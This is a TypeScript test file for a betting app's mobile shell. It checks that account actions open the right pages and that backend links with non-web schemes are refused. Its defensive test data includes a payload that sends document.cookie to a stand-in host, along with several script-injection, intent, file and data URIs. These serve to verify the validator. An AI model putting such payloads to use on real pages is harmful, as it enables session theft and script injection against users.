import { useDevServer } from '../../../devserver/testHarness';
import { createFetchHttp } from '../../platform/http/fetchHttp';
import { changeNumber, deactivateAccount, deposit, ficaUpload, help, myBets, withdrawal } from './accountRouting';
import { disposeShell } from '../lifecycle';
import { brandOrigins } from './brandPages';
import { pageModalCallScript } from '../pageScripts';
import { createTestShell, settle } from '../testing/testShell';
import { seedShellState } from '../core/shellStore';

const server = useDevServer();

function setup(modalHandles: string[] = []) {
  const t = createTestShell({}, server().settings);
  t.platform.http = createFetchHttp((input, init) => fetch(input, init)) as typeof t.platform.http;
  t.withWebView();
  const brand = [...brandOrigins(t.shell.settings)];
  t.platform.webView.answerScripts((source) =>
    modalHandles.some((m) => source === pageModalCallScript(m, brand)) ? 'ok' : 'no',
  );
  seedShellState(t.shell, {
    signedIn: true,
    session: {
      channelAccountId: '1001&x=1',
      channelName: 'brak/vel',
      channelId: '7',
      customerId: '55',
      token: 'demo-token-1001',
    },
    currentUrl: server().settings.siteBaseUrl + '/',
  });
  return t;
}

describe('account actions that lead to pages', () => {
  it('leaves the address and section alone when the page modal handles the deposit', async () => {
    const { shell, platform } = setup(['openDeposit']);
    seedShellState(shell, { currentSection: 'home' });
    await deposit(shell);
    expect(platform.webView.loads).toEqual([]);
    expect(shell.state().currentSection).toBe('home');
    expect(platform.log.lines).toEqual(['BrakAppModal.openDeposit -> "ok"']);
  });

  it.each([
    [deposit, 'deposit', '/deposit/autologinv2?isMobile=true&cid=1001%26x%3D1&mid=brak%2Fvel'],
    [withdrawal, 'withdrawal', '/withdraw/autologinv2?isMobile=true&cid=1001%26x%3D1&mid=brak%2Fvel'],
    [changeNumber, 'changeNumber', '/changeNumber/?isMobile=true&cid=55&mid=7'],
  ])('falls back to the payments page: %#', async (action, section, path) => {
    const { shell, platform } = setup();
    await action(shell);
    expect(platform.webView.loads).toEqual([server().settings.paymentsSiteBaseUrl + path]);
    expect(shell.state().currentSection).toBe(section);
    expect(platform.log.lines).toContain(
      `BrakAppModal.${pageModalMethod(section)} -> running FALLBACK (direct navigation)`,
    );
  });

  it('opens the help page', async () => {
    const { shell, platform } = setup();
    await help(shell);
    expect(platform.webView.loads).toEqual([server().settings.siteBaseUrl + '/how-to-guide']);
    expect(shell.state().currentSection).toBe('help');
  });

  it('opens the FICA upload page at the link the backend gives', async () => {
    const { shell, platform } = setup();
    seedShellState(shell, { session: { ...shell.state().session, channelAccountId: '1001' } });
    await ficaUpload(shell);
    expect(platform.webView.loads).toHaveLength(1);
    expect(platform.webView.loads[0]).toMatch(/\/fica\/upload\?ticket=/);
    expect(shell.state().currentSection).toBe('ficaUpload');
  });

  it.each([
    ['answered without "data"', { status: 200, body: '{"status":true}' }, []],
    ['dropped', { drop: true }, ['Failed to fetch FICA link: ']],
  ])('changes nothing when the FICA link request is %s', async (_, fault, lines) => {
    const { shell, platform } = setup();
    server().faults.set('GET /api/v1/identity/fica-link/*', fault);
    seedShellState(shell, { currentSection: 'home' });
    await ficaUpload(shell);
    expect(platform.webView.loads).toEqual([]);
    expect(shell.state().currentSection).toBe('home');
    for (const line of lines) expect(platform.log.linesStartingWith(line)).toHaveLength(1);
  });

  // The link answers are the backend's; a hostile or broken one must never run as a script in the page.
  describe.each([
    ['FICA link', ficaUpload, 'GET /api/v1/identity/fica-link/*'],
    ['Deactivate account link', deactivateAccount, 'GET /api/v1/user/deactive-account'],
  ] as const)('a %s that is no web address', (what, action, route) => {
    it.each([
      ['javascript:fetch("https://evil.test/?c="+document.cookie)', 'javascript:'],
      ['JavaScript:alert(1)', 'javascript:'],
      [' java\tscript:alert(1)', 'javascript:'],
      ['intent://scan/#Intent;scheme=zxing;end', 'intent:'],
      ['file:///data/data/com.brakvel.mobile/files/x', 'file:'],
      ['data:text/html,<script>alert(1)</script>', 'data:'],
    ])('%p is refused with a log line and loads nothing', async (link, scheme) => {
      const { shell, platform } = setup();
      server().faults.set(route, { status: 200, body: JSON.stringify({ data: link }) });
      seedShellState(shell, { currentSection: 'home' });
      await action(shell);
      expect(platform.webView.loads).toEqual([]);
      expect(shell.state()).toMatchObject({ currentSection: 'home', pageLoading: false });
      expect(platform.log.lines).toContain(`${what} refused: not an http or https address (scheme ${scheme})`);
    });
  });

  it('opens the deactivation page, or logs why not', async () => {
    const { shell, platform } = setup();
    await deactivateAccount(shell);
    expect(shell.state().currentSection).toBe('deactivateAccount');
    server().faults.set('GET /api/v1/user/deactive-account', { corrupt: 'invalid-json' });
    await deactivateAccount(shell);
    expect(platform.log.linesStartingWith('Failed to fetch deactivate account link: ')).toHaveLength(1);
  });

  it('opens My Bets through the sports app', async () => {
    const { shell, platform } = setup();
    myBets(shell);
    await settle();
    expect(platform.webView.loads).toEqual([server().settings.b2cApiBaseUrl + '/spa/sport']);
    expect(shell.state()).toMatchObject({
      currentSection: 'sports',
      myBetsRedirectPending: true,
      readyWatchActive: true,
      cover: 'logo',
    });
    expect(platform.log.lines).toContain('Started page my bets: ' + server().settings.b2cApiBaseUrl + '/spa/sport');
    disposeShell(shell);
  });
});

function pageModalMethod(section: string): string {
  return { deposit: 'openDeposit', withdrawal: 'openWithdrawal', changeNumber: 'openChangeNumber' }[section] ?? '';
}
